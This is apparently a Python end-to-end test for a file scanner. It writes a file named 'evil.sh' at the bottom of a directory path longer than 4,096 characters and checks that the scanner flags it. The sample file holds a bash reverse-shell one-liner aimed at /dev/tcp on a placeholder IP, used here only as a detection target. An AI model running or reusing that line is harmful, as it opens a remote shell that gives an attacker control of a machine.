"""Failing end-to-end tests for faults whose fix lives in the scan core
(src/scanner). They are kept out of the test run (this folder is not
collected) until the scan core carries the fixes; move them to
tests/e2e/ then (the others are in tests/e2e/test_scan_core_findings.py). Run by hand:

  ZORVA_CORE=build/src/scanner/zorva-core python3 tests/e2e/pending/test_scan_core_findings.py
"""
import json
import os
import shutil
import subprocess
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.join(os.path.dirname(__file__), ".."))
from zorvatest import CORE, SOURCE  # noqa: E402

REVSHELL = "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1\n"
FINDINGS = ("Notice", "Warning", "Alert")


class Run(unittest.TestCase):
    def setUp(self):
        self.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")

    def tearDown(self):
        shutil.rmtree(self.tmp, ignore_errors=True)

    def scan(self, *args, core=None, cwd=None):
        log = os.path.join(self.tmp, "run.log")
        if os.path.exists(log):
            os.remove(log)
        r = subprocess.run([core or CORE, "--nodoublecheck", "--json-file", "-l", log, "--nocsv", *args],
                           capture_output=True, timeout=600, cwd=cwd or self.tmp, env=dict(os.environ, TERM="dumb"))
        events = []
        if os.path.exists(log):
            with open(log, encoding="utf-8") as f:
                events = [json.loads(l) for l in f if l.strip()]
        return r, events

    def write(self, rel, text):
        path = os.path.join(self.tmp, rel)
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "w") as f:
            f.write(text)
        return path


class DeepPaths(Run):
    """A file below a path longer than 4,096 characters is scanned and reported."""

    def test_long_paths(self):
        base = os.path.join(self.tmp, "deep")
        os.makedirs(base)
        fd = os.open(base, os.O_RDONLY)
        depth = 0
        try:
            while depth * 101 < 5000:
                name = "d" * 100
                os.mkdir(name, dir_fd=fd)
                nfd = os.open(name, os.O_RDONLY, dir_fd=fd)
                os.close(fd)
                fd = nfd
                depth += 1
            with os.fdopen(os.open("evil.sh", os.O_WRONLY | os.O_CREAT, 0o644, dir_fd=fd), "w") as f:
                f.write(REVSHELL)
        finally:
            os.close(fd)
        r, events = self.scan("-a", "FileScan", "-p", base)
        alerts = [e for e in events if e.get("level") == "Alert"]
        self.assertEqual(len(alerts), 1, [e.get("message") for e in events if e.get("level") == "Error"])
        self.assertTrue(alerts[0]["file"].endswith("/evil.sh"))
        self.assertGreater(len(alerts[0]["file"]), 4096)


if __name__ == "__main__":
    unittest.main()
